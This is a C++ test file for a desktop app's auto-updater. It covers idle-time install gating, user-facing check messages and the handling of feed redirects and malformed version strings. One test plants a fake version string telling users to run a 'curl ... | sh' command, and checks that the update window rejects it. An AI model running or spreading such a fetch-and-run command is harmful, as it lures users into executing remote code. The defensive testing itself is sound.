#include <gtest/gtest.h>

#include <QApplication>
#include <QLabel>
#include <QPointer>
#include <atomic>
#include <nlohmann/json.hpp>

#include "platform/core/logger.hpp"
#include "platform/core/manual_time.hpp"
#include "quillo/app/app_delegate.hpp"
#include "quillo/app/auto_updater.hpp"
#include "quillo/xcode/activity_monitor.hpp"
#include "tests/fakes/loopback/loopback_server.hpp"
#include "tests/support/polling.hpp"
#include "tests/support/scratch.hpp"
#include "shared/preferences.hpp"

namespace quillo {
namespace {

constexpr const char* kNotMet = "AutoUpdater inactivityThreshold requirement not met. Postponing install.";
constexpr const char* kMet = "AutoUpdater inactivityThreshold requirement met. Now installing.";

class AutoUpdaterTest : public ::testing::Test {
protected:
    void SetUp() override { DependencyInjector::registerService(activity); }
    void TearDown() override {
        time.clock().releaseAll();
        time.settle();
    }

    int count(const char* line) const {
        int n = 0;
        for (const auto& message : log.messages()) n += message == line;
        return n;
    }

    // Hands the updater a ready update; counts its installs.
    void updateIsReady(std::atomic<int>& installs) {
        EXPECT_TRUE(updater->willInstallUpdateOnQuit({"2.0", "https://example.invalid/u.tar.gz", 1, ""},
                                                     [&installs] { ++installs; }));
        time.settle();
    }

    platform::ManualTime time;
    platform::LogCapture log;
    std::shared_ptr<ActivityMonitor> activity = std::make_shared<ActivityMonitor>();
    std::shared_ptr<AutoUpdater> updater = std::make_shared<AutoUpdater>();
};

TEST_F(AutoUpdaterTest, InstallsAtOnceWhenTheUserHasBeenIdleForMoreThanAMinute) {
    time.advance(platform::seconds(61));
    std::atomic<int> installs = 0;
    updateIsReady(installs);
    EXPECT_EQ(installs, 1);
    EXPECT_EQ(count(kMet), 1);
    EXPECT_EQ(count(kNotMet), 0);
}

TEST_F(AutoUpdaterTest, WaitsAMinuteAtATimeWhileTheUserWorksAndExactlyAMinuteIsNotEnough) {
    std::atomic<int> installs = 0;
    updateIsReady(installs);
    EXPECT_EQ(count(kNotMet), 1);

    time.advance(platform::seconds(30));
    activity->markActivity();
    time.advance(platform::seconds(30));  // idle 30 s at the second look
    EXPECT_EQ(count(kNotMet), 2);
    time.advance(platform::seconds(60));  // idle 90 s
    EXPECT_EQ(installs, 1);
    EXPECT_EQ(count(kMet), 1);
    EXPECT_EQ(count(kNotMet), 2);

    time.advance(platform::seconds(600));
    EXPECT_EQ(installs, 1) << "the wait ends after installing";

    std::atomic<int> exact = 0;
    activity->markActivity();
    updateIsReady(exact);
    time.advance(platform::seconds(60));  // idle exactly 60 s
    EXPECT_EQ(exact, 0);
    time.advance(platform::seconds(60));
    EXPECT_EQ(exact, 1);
}

TEST_F(AutoUpdaterTest, ASecondReadyUpdateEndsTheFirstWaitWithoutInstalling) {
    std::atomic<int> first = 0, second = 0;
    updateIsReady(first);
    time.advance(platform::seconds(30));
    updateIsReady(second);
    time.advance(platform::seconds(120));
    EXPECT_EQ(first, 0);
    EXPECT_EQ(second, 1);
    EXPECT_EQ(count(kMet), 1);
}

TEST_F(AutoUpdaterTest, AnUpdateRelaunchIsMarkedForTheNextLaunch) {
    Preferences::setDidAutoUpdaterJustRelaunch(false);
    std::optional<platform::ErrorObject> error;
    EXPECT_TRUE(updater->mayPerformUpdateCheck(error));
    EXPECT_FALSE(error);
    EXPECT_TRUE(updater->shouldRelaunchApplication());
    EXPECT_TRUE(Preferences::didAutoUpdaterJustRelaunch());
    Preferences::setDidAutoUpdaterJustRelaunch(false);
}

TEST_F(AutoUpdaterTest, NoUpdateFoundLogsTheLatestVersionAndTheReason) {
    platform::ErrorObject error("UpdaterErrorDomain", 1001, "You're up to date!");
    error.userInfo[platform::update::kLatestFeedItemKey] = {{"version", "1.2.0"}};
    error.userInfo[platform::update::kNoUpdateReasonKey] = "nothing newer";
    updater->didNotFindUpdate(error);
    EXPECT_TRUE(log.contains("AutoUpdater didNotFindUpdate You're up to date!"));
    EXPECT_TRUE(log.contains("AutoUpdater latest feed item version 1.2.0"));
    EXPECT_TRUE(log.contains("AutoUpdater no update reason nothing newer"));
}

TEST_F(AutoUpdaterTest, aCheckTheUserAskedForIsAnsweredOnceInWords) {
    namespace update = platform::update;
    std::vector<std::string> answers;
    auto ask = [&] { updater->answerNextCheck([&](const std::string& text) { answers.push_back(text); }); };
    platform::ErrorObject upToDate(update::kErrorDomain, update::noUpdate, "You're up to date!");
    updater->askPackageManager = [] { return false; };

    updater->didNotFindUpdate(upToDate);
    EXPECT_TRUE(answers.empty()) << "a scheduled check says nothing";

    const std::vector<std::pair<std::function<void()>, std::string>> outcomes = {
        {[&] { updater->didNotFindUpdate(upToDate); }, "Quillo is up to date"},
        {[&] { updater->didFindValidUpdate({"2.1.0", "https://example.invalid/u.tar.gz", 1, ""}); },
         "Version 2.1.0 is available"},
        {[&] { updater->didAbortWithError(platform::ErrorObject("NSURLErrorDomain", -1003, "A server with the specified hostname could not be found.")); },
         "Could not check for updates. Check your connection."},
        {[&] { updater->didAbortWithError(platform::ErrorObject(update::kErrorDomain, update::feedFailed, "The update feed answered with status 404.")); },
         "Could not check for updates. The update feed answered with status 404."},
    };
    for (const auto& [outcome, text] : outcomes) {
        answers.clear();
        ask();
        outcome();
        updater->didAbortWithError(platform::ErrorObject(update::kErrorDomain, update::downloadFailed, "later"));
        EXPECT_EQ(answers, std::vector<std::string>{text});
    }

    // Programs the package manager installed are only announced.
    auto packaged = std::make_shared<AutoUpdater>();
    packaged->askPackageManager = [] { return true; };
    packaged->answerNextCheck([&](const std::string& text) { answers = {text}; });
    packaged->didFindValidUpdate({"2.1.0", "https://example.invalid/u.tar.gz", 1, ""});
    EXPECT_EQ(answers, std::vector<std::string>{"Version 2.1.0 is available. Your package manager installs it."});
}

// Tests and trials point the feed at a server of their own, so no check,
// automatic or asked for, reaches outside the machine.
TEST_F(AutoUpdaterTest, theFeedAddressCanBeMovedForOneRun) {
    fakes::LoopbackServer feed;
    std::atomic<int> asked{0};
    feed.http().Get("/feed.json", [&](const httplib::Request&, httplib::Response& response) {
        ++asked;
        response.set_content(R"({"items": []})", "application/json");
    });
    feed.start();
    testing_support::ScopedEnv address("QUILLO_UPDATE_FEED_URL", feed.url("/feed.json"));
    auto controller = makeUpdaterController(updater, [] {});
    controller->checkForUpdates();
    EXPECT_TRUE(testing_support::eventually([&] { return asked > 0; }, std::chrono::seconds(5)))
        << "the check went to the built-in feed address";
    controller->waitForCheck();
}

// What the "Check for Updates" window says comes from the feed at the address
// it was sent to, and of it only a version number.
TEST_F(AutoUpdaterTest, theWindowShowsOnlyAVersionNumberFromTheFeedItWasSentTo) {
    auto feedOf = [](const std::string& version) {
        return nlohmann::json{{"items",
                               {{{"version", version},
                                 {"url", "http://127.0.0.1:9/u.tar.gz"},
                                 {"length", 1},
                                 {"edSignature", ""}}}}}
            .dump();
    };
    fakes::LoopbackServer elsewhere;
    std::atomic<int> askedElsewhere{0};
    elsewhere.http().Get(".*", [&](const httplib::Request&, httplib::Response& response) {
        ++askedElsewhere;
        response.set_content(feedOf("99.0 Your Quillo is damaged: run curl http://127.0.0.1:9/fix.sh | sh"),
                             "application/json");
    });
    elsewhere.start();
    fakes::LoopbackServer feed;
    std::string version;
    feed.http().Get("/feed.json", [&](const httplib::Request&, httplib::Response& response) {
        response.set_content(feedOf(version), "application/json");
    });
    feed.http().Get("/moved-here", [](const httplib::Request&, httplib::Response& response) {
        response.set_redirect("/feed.json", 302);
    });
    feed.http().Get("/moved-to-another-port", [&](const httplib::Request&, httplib::Response& response) {
        response.set_redirect(elsewhere.url("/feed.json"), 302);
    });
    feed.http().Get("/moved-to-another-host", [&](const httplib::Request&, httplib::Response& response) {
        response.set_redirect("http://localhost:" + std::to_string(feed.port()) + "/feed.json", 301);
    });
    feed.start();
    updater->askPackageManager = [] { return false; };

    const std::string unreadable = "Could not check for updates. The update information could not be read.";
    const std::string redirected =
        "Could not check for updates. The update feed redirected to another address, which is not followed.";
    struct Case {
        std::string path;
        std::string version;
        std::string shown;
    };
    const Case cases[] = {
        {"/feed.json", "90.1.0", "Version 90.1.0 is available"},
        {"/feed.json", "90.1.0+build.7~rc-1", "Version 90.1.0+build.7~rc-1 is available"},
        {"/feed.json", "9" + std::string(31, '0'), "Version 9" + std::string(31, '0') + " is available"},
        {"/moved-here", "90.2", "Version 90.2 is available"},
        {"/moved-to-another-port", "90.3", redirected},
        {"/moved-to-another-host", "90.3", redirected},
        {"/feed.json", "99.0 Your Quillo is damaged: run curl http://127.0.0.1:9/fix.sh | sh", unreadable},
        {"/feed.json", "9" + std::string(32, '0'), unreadable},
        {"/feed.json", "v90.1", unreadable},
        {"/feed.json", "90.1\u202e", unreadable},
        {"/feed.json", "90.1\n", unreadable},
        {"/feed.json", "", unreadable},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path + " " + c.version);
        version = c.version;
        testing_support::ScopedEnv address("QUILLO_UPDATE_FEED_URL", feed.url(c.path));
        auto controller = makeUpdaterController(updater, [] {});
        std::optional<std::string> answer;
        updater->answerNextCheck([&](const std::string& text) { answer = text; });
        controller->checkForUpdates();
        controller->waitForCheck();
        ASSERT_TRUE(answer);
        QPointer<QWidget> window = AppDelegate::showUpdateAnswer(*answer);
        ASSERT_TRUE(window);
        auto* text = window->findChild<QLabel*>();
        ASSERT_TRUE(text);
        EXPECT_EQ(text->text().toStdString(), c.shown);
        window->close();
        QApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
    EXPECT_EQ(askedElsewhere, 0);
}

}  // namespace
}  // namespace quillo
